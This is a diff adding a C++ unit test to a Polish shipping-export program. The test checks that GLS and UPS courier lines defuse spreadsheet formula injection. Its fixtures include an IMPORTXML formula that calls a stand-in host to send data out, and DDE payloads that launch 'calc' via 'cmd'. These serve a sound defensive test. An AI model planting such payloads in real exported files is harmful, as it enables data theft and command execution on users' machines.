@@ -30,6 +30,7 @@
 #include <QDir>
 #include <QFile>
 #include <QProcess>
+#include <vector>
 
 namespace {
 
@@ -523,6 +524,68 @@ TEST_F(PocztaTest, LiniaUPS58PolZCudzyslowamiPodwojonymi)
     EXPECT_EQ(pola[42], QStringLiteral("1"));
     EXPECT_EQ(pola[55], QStringLiteral("Pralka duza  2 szt  wiecej"));
     EXPECT_EQ(pola[57], QString());
+}
+
+// A spreadsheet opening the day's file must not run what a party's data or a typed value
+// holds: a text cell that starts with = + - @ (after blanks) or a tab keeps a leading
+// apostrophe; an ordinary value, a phone number and a number stay as the courier reads them.
+TEST_F(PocztaTest, LinieKurierowBezFormulArkusza)
+{
+    const QString formula = QStringLiteral("=IMPORTXML(\"http://zly.example/?d=1\";\"//a\")");
+    struct Przypadek {
+        const char* opis;
+        QString email, kod, nr, telefon, firma, kodUslugi, waga;
+        // expected: GLS e-mail, phone, reference, company; UPS postcode, e-mail, transaction, service, weight
+        QString glsEmail, glsTelefon, glsReferencja, glsFirma, upsKod, upsEmail, upsNr, upsUsluga, upsWaga;
+    };
+    const QString zwykly = QStringLiteral("a@b.pl");
+    const std::vector<Przypadek> przypadki = {
+        {"ordinary values", zwykly, "00-950", "FV/5", "601 000 000", "Alfa", "65", "1.5",
+         zwykly, "601 000 000", "FV/5", "Alfa", "00-950", zwykly, "FV/5", "65", "1.5"},
+        {"a formula in the e-mail", formula, "00-950", "FV/5", "601 000 000", "Alfa", "65", "1",
+         "'" + formula, "601 000 000", "FV/5", "Alfa", "00-950", "'" + formula, "FV/5", "65", "1"},
+        {"blanks before the formula", "  =HYPERLINK(\"x\")", "00-950", "FV/5", "601", "Alfa", "65", "1",
+         "'  =HYPERLINK(\"x\")", "601", "FV/5", "Alfa", "00-950", "'  =HYPERLINK(\"x\")", "FV/5", "65", "1"},
+        {"the postcode and the number", zwykly, "=1+1", "@SUM(1+1)*cmd|' /C calc'!A0", "601", "Alfa", "65", "1",
+         zwykly, "601", "'@SUM(1+1)*cmd|' /C calc'!A0", "Alfa", "'=1+1", zwykly, "'@SUM(1+1)*cmd|' /C calc'!A0", "65", "1"},
+        {"a phone with its country code", zwykly, "00-950", "FV/5", "+48 601 000 000", "+Firma", "=2+5", "-1.5",
+         zwykly, "+48 601 000 000", "FV/5", "'+Firma", "00-950", zwykly, "FV/5", "'=2+5", "-1.5"},
+        {"a formula posing as a phone", zwykly, "00-950", "-2+3+cmd|' /C calc'!A0", "-2+3+cmd|' /C calc'!A0", "Alfa", "\t=1", "1",
+         zwykly, "'-2+3+cmd|' /C calc'!A0", "'-2+3+cmd|' /C calc'!A0", "Alfa", "00-950", zwykly, "'-2+3+cmd|' /C calc'!A0",
+         "'\t=1", "1"},
+    };
+    for (const Przypadek& c : przypadki) {
+        SCOPED_TRACE(c.opis);
+        TPozycjaZbiorowki p;
+        p.SetNrTransakcji(c.nr);
+        TDane* d = p.Adresat();
+        d->SetFirma(c.firma);
+        d->SetKod(c.kod);
+        d->Setemail(c.email);
+        d->Settelefon(c.telefon);
+        TDaneGLS g;
+        g.Referencja = p.NrTransakcji();
+        g.WagaKg = Kw("1");
+        const QStringList gls = p.LiniaGLS(g).split(QLatin1Char('^'));
+        ASSERT_EQ(gls.size(), 22);
+        EXPECT_EQ(gls[7], c.glsEmail);
+        EXPECT_EQ(gls[8], c.glsTelefon);
+        EXPECT_EQ(gls[9], c.glsReferencja);
+        EXPECT_EQ(gls[2], c.glsFirma);
+        EXPECT_EQ(gls[0], QStringLiteral("ADE_ASCII"));
+        TDaneUPS u;
+        u.KodUslugi = c.kodUslugi;
+        u.WagaKg = c.waga;
+        const QStringList ups = pocztaPolaCSV(p.LiniaUPS(u));
+        ASSERT_EQ(ups.size(), 58);
+        EXPECT_EQ(ups[8], c.upsKod);
+        EXPECT_EQ(ups[12], c.upsEmail);
+        EXPECT_EQ(ups[39], c.upsEmail);
+        EXPECT_EQ(ups[32], c.upsNr);
+        EXPECT_EQ(ups[24], c.upsUsluga);
+        EXPECT_EQ(ups[15], c.upsWaga);
+        EXPECT_EQ(ups[2], QStringLiteral("PL"));
+    }
 }
 
 // ---- Tracking ----
